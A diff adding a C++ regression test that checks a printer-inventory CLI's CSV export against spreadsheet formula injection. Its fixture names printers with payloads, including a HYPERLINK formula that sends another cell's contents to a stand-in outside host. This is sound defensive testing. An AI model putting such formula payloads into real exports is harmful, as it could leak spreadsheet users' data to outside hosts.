@@ -4,6 +4,8 @@
 // given in CMakeLists.txt):
 //   InventoryCli.*          10.232.1.1 to .3, one of each model
 //   InventoryWithAFailure.* the same and 10.232.1.4, which takes no TCP
+//   FormulaNames.*          10.232.1.1 and .2, interface and printer named
+//                           as spreadsheet formulas
 #include "tests/cli/cli_process.h"
 #include "tests/cli/json_object.h"
 
@@ -118,6 +120,74 @@ TEST(InventoryWithAFailure, EveryPrinterHasItsRowAndTheRunFails) {
     ASSERT_EQ(4u, rows.size()) << run.Out;
     for (const Printer& p : kPrinters)
         ExpectRow(rows[p.address], p);
+}
+
+// The cells of a CSV line as a spreadsheet reads them (RFC 4180 quoting).
+std::vector<std::string> CsvCells(const std::string& line) {
+    std::vector<std::string> cells(1);
+    bool quoted = false;
+    for (size_t i = 0; i < line.size(); ++i) {
+        const char c = line[i];
+        if (quoted && c == '"' && i + 1 < line.size() && line[i + 1] == '"')
+            cells.back() += line[++i];
+        else if (c == '"')
+            quoted = !quoted;
+        else if (c == ',' && !quoted)
+            cells.emplace_back();
+        else
+            cells.back() += c;
+    }
+    return cells;
+}
+
+// The README's way back from a cell of a printer's bytes: a doubled
+// backslash is one, \uXXXX is the byte of that value.
+std::string Unescaped(const std::string& cell) {
+    std::string bytes;
+    for (size_t i = 0; i < cell.size(); ++i) {
+        if (cell[i] == '\\' && i + 1 < cell.size() && cell[i + 1] == '\\') {
+            bytes += '\\';
+            ++i;
+        } else if (cell.compare(i, 2, "\\u") == 0 && i + 6 <= cell.size()) {
+            bytes += static_cast<char>(std::stoul(cell.substr(i + 2, 4), nullptr, 16));
+            i += 5;
+        } else {
+            bytes += cell[i];
+        }
+    }
+    return bytes;
+}
+
+// Both names of each printer, as CMakeLists.txt gives them to the simulator.
+const std::map<std::string, std::string> kFormulaNames = {
+    {"10.232.1.1", "=HYPERLINK(\"http://x.yz/\"&C2)"},
+    {"10.232.1.2", "@SUM(1+1)"},
+};
+
+TEST(FormulaNames, NoCsvCellIsAFormulaAndTheEscapesGiveTheBytesBack) {
+    struct Row {
+        const char* args;
+        std::vector<size_t> nameColumns; // the first column is the address
+    } rows[] = {
+        {"inventory --csv --seconds 1", {2, 7}}, // nic_name, name
+        {"get --csv 10.232.1.1 10.232.1.2", {4}}, // name
+    };
+    for (const Row& r : rows) {
+        SCOPED_TRACE(r.args);
+        CliRun run = RunCli(r.args);
+        EXPECT_EQ(0u, run.Status) << run.Err;
+        const std::vector<std::string> lines = run.OutLines();
+        ASSERT_EQ(3u, lines.size()) << run.Out;
+        for (size_t i = 1; i < lines.size(); ++i) {
+            const std::vector<std::string> cells = CsvCells(lines[i]);
+            for (const std::string& cell : cells)
+                EXPECT_TRUE(cell.empty() || std::string("=+-@").find(cell[0]) == std::string::npos)
+                    << lines[i];
+            const std::string& name = kFormulaNames.at(cells.at(0));
+            for (size_t column : r.nameColumns)
+                EXPECT_EQ(name, Unescaped(cells.at(column))) << lines[i];
+        }
+    }
 }
 
 } // namespace
